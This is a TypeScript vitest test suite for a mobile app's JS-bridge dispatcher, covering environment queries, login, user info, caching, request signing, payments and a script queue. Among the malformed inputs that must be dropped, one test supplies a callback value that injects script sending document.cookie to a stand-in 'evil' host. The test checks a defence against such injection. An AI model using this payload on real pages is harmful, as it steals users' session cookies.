import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { appController } from '../../core/app/app-controller';
import { UserInfo } from '../../core/app/user-info';
import { CommonParams, DefaultData, DefaultOpsHeader, DefaultTrelData } from '../../core/params/common-params';
import { opsUrlEnvSetting } from '../../config/ops/ops-tracking';
import { OpsEnvironment, OpsNameSpace, UrlEnv } from '../../core/params/ops-environment';
import { keyValueStore, openKeyValueStore } from '../../core/storage/key-value-store';
import { trackingState } from '../../core/tracking/tracking-queue';
import { container } from '../../platform/state/container';
import { createTestApp, type TestApp } from '../../testing/test-app';
import { createBridgeDispatcher } from './bridge-dispatcher';
import { type BridgeHandlerDeps, defaultBridgeHandlerDeps } from './bridge-handlers';
import { type BridgeAnswer, PendingMessageQueue } from './js-bridge';

let app: TestApp;
beforeEach(async () => {
  app = await createTestApp({ double: false });
  await openKeyValueStore();
});
afterEach(() => app.teardown());

const msg = (type: string, data: unknown) => JSON.stringify({ type, data: JSON.stringify(data) });
const tick = () => new Promise((r) => setTimeout(r, 0));

/** One page on the bridge, with what it was answered, what failed and what the app's side did. */
function page(deps: Partial<BridgeHandlerDeps> = {}) {
  const answers: BridgeAnswer[] = [];
  const errors: unknown[] = [];
  const ran: string[] = [];
  const did: string[] = [];
  const logins: { success: () => void; fail: () => void; cancel: () => void }[] = [];
  const nativeUi: [string[], string][] = [];
  const state = { allowed: true, closed: 0 };
  const queue = new PendingMessageQueue((s) => {
    ran.push(s);
    return true;
  });
  const dispatcher = createBridgeDispatcher(
    {
      url: 'https://h5.example/activity/coupon_sales',
      isAllowedNow: () => state.allowed,
      post: (a) => answers.push(a),
      close: () => state.closed++,
      queue,
      onNativeUiStatus: (type, status) => nativeUi.push([type, status]),
      onError: (e) => errors.push(e),
    },
    {
      ...defaultBridgeHandlerDeps(app),
      currentUser: () => appController().currentUserOrNull(),
      login: (success, fail, cancel) => logins.push({ success, fail, cancel }),
      showToast: (t) => did.push(`toast ${t}`),
      showLoading: (t) => did.push(`loading ${t}`),
      dismissLoading: () => did.push('dismiss'),
      openShareSheet: (url, title, desc) => did.push(`share ${url} ${title} ${desc}`),
      safeAreaInsets: () => ({ top: 44, bottom: 34.5, left: 0, right: 0 }),
      ...deps,
    },
  );
  const send = async (text: string) => {
    dispatcher.dispatch(text);
    await tick();
  };
  return { answers, errors, ran, did, logins, nativeUi, state, queue, send };
}

const answered = (a: BridgeAnswer[]) => a.map((x) => [x.callback, x.value === undefined ? undefined : JSON.parse(x.value)]);

function logIn() {
  appController().user.set(new UserInfo('u1', 7, '13800000000', 'https://img.example/a.png', 'tok-1'));
}

describe('what the dispatcher takes and drops', () => {
  it.each([
    [UrlEnv.qa, OpsNameSpace.qa],
    [UrlEnv.qa, OpsNameSpace.pre],
    [UrlEnv.dev, OpsNameSpace.operation],
    [UrlEnv.prod, OpsNameSpace.dev],
  ])('answers getCurrentEnv through the named callback: the stored environment %s, the name space %s', async (env, ns) => {
    opsUrlEnvSetting().set(env);
    container.put(OpsEnvironment, new OpsEnvironment(() => ns));
    const p = page();
    await p.send(msg('getCurrentEnv', { callback: 'onEnv' }));
    expect(answered(p.answers)).toEqual([['onEnv', { env, namespace: ns }]]);
  });

  it.each([
    ['data as an object, not a text', JSON.stringify({ type: 'getCurrentEnv', data: { callback: 'onEnv' } }), true],
    ['text that is not JSON', '{"type":', true],
    ['a JSON array', '[1]', true],
    ['no type', JSON.stringify({ data: '{}' }), true],
    ['data text of an array', JSON.stringify({ type: 'getCurrentEnv', data: '[1]' }), true],
    ['an empty text', '', false],
    ['an empty type', msg('', { callback: 'cb' }), false],
    ['a type of no row', msg('getEverything', { callback: 'cb' }), false],
    ['a type named like a member of every object', msg('toString', { callback: 'cb' }), false],
    ['openCamera', msg('openCamera', { callback: 'cb' }), false],
    ['a callback that is script', msg('getCurrentEnv', { callback: "x);fetch('//evil/?'+document.cookie);(" }), false],
    ['a callback of another type', msg('getCurrentEnv', { callback: 5 }), false],
  ])('drops %s without answer', async (_name, text, isError) => {
    const p = page();
    await p.send(text);
    expect(p.answers).toEqual([]);
    expect(p.errors.length > 0).toBe(isError);
    expect([p.did, p.state.closed]).toEqual([[], 0]);
  });

  it('ignores every message while the page is off the list, even closeWebView', async () => {
    const p = page();
    p.state.allowed = false;
    await p.send(msg('getCurrentEnv', { callback: 'onEnv' }));
    await p.send(msg('closeWebView', {}));
    await p.send(msg('dataReady', {}));
    expect([p.answers, p.state.closed, p.queue.isReady]).toEqual([[], 0, false]);
  });

  it('checks the page again when a waiting answer is ready: a page that left gets none', async () => {
    const p = page();
    await p.send(msg('doLogin', { callback: 'onLogin' }));
    p.state.allowed = false;
    logIn();
    p.logins[0]!.success();
    expect(p.answers).toEqual([]);
  });

  it('with data null answers the callback named null, does not log in, and still closes', async () => {
    const p = page();
    await p.send(msg('getUserInfo', null));
    await p.send(msg('getCurrentEnv', null));
    await p.send(msg('doLogin', null));
    await p.send(msg('closeWebView', null));
    expect(p.answers.map((a) => a.callback)).toEqual(['null', 'null']);
    expect([p.logins.length, p.state.closed]).toEqual([0, 1]);
  });

  it('keeps handling messages while a login waits, answering in the order handlers finish', async () => {
    const p = page();
    await p.send(msg('doLogin', { callback: 'onLogin' }));
    await p.send(msg('getSafeAreaInsets', { callback: 'onInsets' }));
    p.logins[0]!.cancel();
    expect(answered(p.answers)).toEqual([
      ['onInsets', { top: 44, bottom: 34.5, left: 0, right: 0 }],
      ['onLogin', { status: 1, reason: 'cancel' }],
    ]);
  });
});

describe('the script queue', () => {
  it('runs what waits once, in order, at dataReady; what does not wait at once', async () => {
    const p = page();
    p.queue.run('a()', true);
    p.queue.run('now()', false);
    p.queue.run('b()', true);
    expect(p.ran).toEqual(['now()']);
    await p.send(msg('dataReady', {}));
    await p.send(msg('dataReady', {}));
    p.queue.run('c()', true);
    expect(p.ran).toEqual(['now()', 'a()', 'b()', 'c()']);
  });

  it('forgets ready and drops what waits when the frame loads another document', () => {
    const ran: string[] = [];
    const q = new PendingMessageQueue((s) => ran.push(s) > 0);
    q.markReady();
    q.navigated();
    q.run('for the first page', true);
    q.navigated();
    expect([q.isReady, q.pendingScripts, ran]).toEqual([false, [], []]);
  });
});

describe('the handlers', () => {
  it('getUserInfo: no argument without a user; the user object with one', async () => {
    const p = page();
    await p.send(msg('getUserInfo', { callback: 'onUser' }));
    logIn();
    await p.send(msg('getUserInfo', { callback: 'onUser' }));
    expect(answered(p.answers)).toEqual([
      ['onUser', undefined],
      ['onUser', { name: '', userId: 'u1', userToken: 'tok-1', avatar: 'https://img.example/a.png', cid: null, labels: null }],
    ]);
  });

  it('doLogin: already logged in, or exactly one answer per message whatever the sheet reports', async () => {
    const p = page();
    await p.send(msg('doLogin', { callback: 'first' }));
    await p.send(msg('doLogin', { callback: 'second' }));
    await p.send(msg('doLogin', { callback: 'third' }));
    expect(p.logins).toHaveLength(3);
    logIn();
    p.logins[0]!.success();
    p.logins[0]!.cancel();
    p.logins[1]!.fail();
    p.logins[1]!.success();
    p.logins[2]!.cancel();
    await p.send(msg('doLogin', { callback: 'fourth' }));
    const user = { name: '', userId: 'u1', userToken: 'tok-1', avatar: 'https://img.example/a.png', cid: null, labels: null };
    expect(answered(p.answers)).toEqual([
      ['first', { status: 0, reason: 'login_success', userInfo: user }],
      ['second', { status: 2, reason: 'failed' }],
      ['third', { status: 1, reason: 'cancel' }],
      ['fourth', { status: 0, reason: 'already_login', userInfo: user }],
    ]);
  });

  it('doLogin without a callback does nothing at all', async () => {
    const p = page();
    await p.send(msg('doLogin', { callback: '' }));
    await p.send(msg('doLogin', {}));
    expect([p.logins, p.answers]).toEqual([[], []]);
  });

  it('getCommonParams: the twenty header values with the time of the answer, in whole seconds', async () => {
    const header = new DefaultOpsHeader();
    header.eid = 'dev-1';
    container.put(CommonParams, Object.assign(new CommonParams(), { records: { defaultData: new DefaultData(), trelData: new DefaultTrelData(), lumetTrelData: new DefaultTrelData(), opsHeader: header } }));
    const times = [1_766_800_000_999, 1_766_800_001_000];
    const p = page({ now: () => times.shift()! });
    await p.send(msg('getCommonParams', { callback: 'onParams' }));
    await p.send(msg('getCommonParams', { callback: 'onParams' }));
    const maps = answered(p.answers).map(([, v]) => v as Record<string, unknown>);
    expect(Object.keys(maps[0]!)).toHaveLength(20);
    expect(maps.map((m) => [m['MV-Time'], m['MV-EID'], m['MV-AppID']])).toEqual([
      [1_766_800_000, 'dev-1', 'Pictra'],
      [1_766_800_001, 'dev-1', 'Pictra'],
    ]);
  });

  it('setH5Cache and getH5Cache: one text, an empty object for none, no answer for a text that is not JSON', async () => {
    const p = page();
    await p.send(msg('setH5Cache', { callback: 'onSet' }));
    await p.send(msg('getH5Cache', { callback: 'onGet' }));
    await p.send(msg('setH5Cache', { body: '{"step":2}', callback: 'onSet' }));
    await p.send(msg('getH5Cache', { callback: 'onGet' }));
    expect(keyValueStore().getString('aigc_h5')).toBe('{"step":2}');
    await p.send(msg('setH5Cache', { body: 'not json', callback: 'onSet' }));
    await p.send(msg('getH5Cache', { callback: 'onGet' }));
    await p.send(msg('setH5Cache', { body: 3, callback: 'onSet' }));
    expect(answered(p.answers)).toEqual([
      ['onSet', {}],
      ['onGet', {}],
      ['onSet', {}],
      ['onGet', { step: 2 }],
      ['onSet', {}],
    ]);
    expect(p.errors).toHaveLength(2);
    expect(keyValueStore().getString('aigc_h5')).toBe('not json');
  });

  it('reportEvent: every value as text, event_id as the name or the default one', async () => {
    trackingState().pending.length = 0;
    const p = page();
    await p.send(msg('reportEvent', { element_id: 'banner', count: 3, extra: null }));
    await p.send(msg('reportEvent', { event_id: 'h5_click', ok: true }));
    await p.send(msg('reportEvent', null));
    expect(trackingState().pending.map((e) => [e.name, e.params])).toEqual([
      ['base_element_action', { element_id: 'banner', count: '3', extra: 'null' }],
      ['h5_click', { ok: 'true' }],
    ]);
    expect(p.answers).toEqual([]);
  });

  it('setLoadingStatus, showHint and setNativeUiStatus do what they are told, with their defaults', async () => {
    const p = page();
    await p.send(msg('setLoadingStatus', { status: true }));
    await p.send(msg('setLoadingStatus', { status: true, message: '上传中' }));
    await p.send(msg('setLoadingStatus', {}));
    await p.send(msg('setLoadingStatus', { status: 'true' }));
    await p.send(msg('showHint', { text: '已复制' }));
    await p.send(msg('showHint', { text: 1 }));
    await p.send(msg('setNativeUiStatus', { type: ['bottomBar', 'tabbar'], status: 'hide' }));
    await p.send(msg('setNativeUiStatus', {}));
    expect(p.did).toEqual(['loading 加载中', 'loading 上传中', 'dismiss', 'dismiss', 'toast 已复制']);
    expect(p.nativeUi).toEqual([
      [['bottomBar', 'tabbar'], 'hide'],
      [[], ''],
    ]);
    expect([p.errors.length, p.answers]).toEqual([1, []]);
  });

  it('share: opens the sheet for the page’s address and echoes the message at once; no answer without texts', async () => {
    const p = page();
    await p.send(msg('share', { title: '新人专享次卡', desc: '限时', callback: 'onShare' }));
    await p.send(msg('share', { title: '新人专享次卡', callback: 'onShare' }));
    expect(p.did).toEqual(['share https://h5.example/activity/coupon_sales 新人专享次卡 限时']);
    expect(answered(p.answers)).toEqual([['onShare', { type: 'share', data: { title: '新人专享次卡', desc: '限时', callback: 'onShare' } }]]);
    expect(p.errors).toHaveLength(1);
  });

  it('sign: the signature with the header values it covers (no query pairs among them); texts required', async () => {
    container.put(OpsEnvironment, new OpsEnvironment(() => OpsNameSpace.dev));
    container.put(CommonParams, Object.assign(new CommonParams(), { records: { defaultData: new DefaultData(), trelData: new DefaultTrelData(), lumetTrelData: new DefaultTrelData(), opsHeader: new DefaultOpsHeader() } }));
    const p = page({ now: () => 1_766_800_000_500 });
    await p.send(msg('sign', { path: '/api/coupon', method: 'POST', query: 'a=1', data: '{}', callback: 'onSign' }));
    await p.send(msg('sign', { path: '/api/coupon', method: 'POST', query: 3, callback: 'onSign' }));
    await p.send(msg('sign', { path: '/api/coupon', method: 'POST', query: '', data: {}, callback: 'onSign' }));
    await new Promise((r) => setTimeout(r, 50));
    const [[callback, value]] = answered(p.answers) as [[string, { sign: string; params: Record<string, unknown> }]];
    expect([callback, /^[0-9a-f]{64}$/.test(value.sign), value.params['MV-Time'], 'a' in value.params]).toEqual(['onSign', true, 1_766_800_000, false]);
    expect(p.errors).toHaveLength(2);
  });

  it('startInAppPay answers the plug-in’s outcome; a page gone meanwhile gets nothing', async () => {
    let paid!: (n: number) => void;
    const p = page({ pay: () => new Promise((r) => (paid = r)), delay: () => new Promise(() => {}) });
    await p.send(msg('startInAppPay', { payWay: 'wechat', orderId: 'o1', wechatParams: { prepayid: 'wx' }, callback: 'onPay' }));
    paid(0);
    await tick();
    await p.send(msg('startInAppPay', { payWay: 'wechat', wechatParams: { prepayid: 'wx' }, callback: 'onPay' }));
    p.state.allowed = false;
    paid(0);
    await tick();
    expect(answered(p.answers)).toEqual([['onPay', { status: true, reason: '0', payWay: '201' }]]);
    expect(p.did).toEqual(['dismiss', 'dismiss']);
  });
});
